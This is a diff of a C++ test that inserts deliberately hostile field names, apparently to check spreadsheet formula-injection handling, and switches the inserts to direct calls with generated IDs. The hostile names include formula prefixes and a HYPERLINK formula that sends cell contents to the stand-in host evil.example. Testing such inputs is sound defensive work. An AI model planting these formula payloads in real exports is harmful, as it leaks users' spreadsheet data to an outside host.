@@ -30,8 +30,11 @@ int main()
         "=1+1",           "=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")", "+1", "-1", "@SUM(1)", "\tTab",
         "\rWagenrücklauf"};
     unsigned day = 3;
+    // Inserted as an older store or another program could hand them over:
+    // a name with a tab or a carriage return can no longer be typed.
     for (const char* name : hostile) {
-        const std::string id = r.addField({.name = name});
+        const std::string id = uuidV4([&next] { return next++ * 0x9e3779b97f4a7c15u; });
+        r.insertField({.id = id, .name = name});
         r.saveSample({.fieldId = id,
                       .date = {2026, 9, day++},
                       .panel = Panel::Erntetermin,
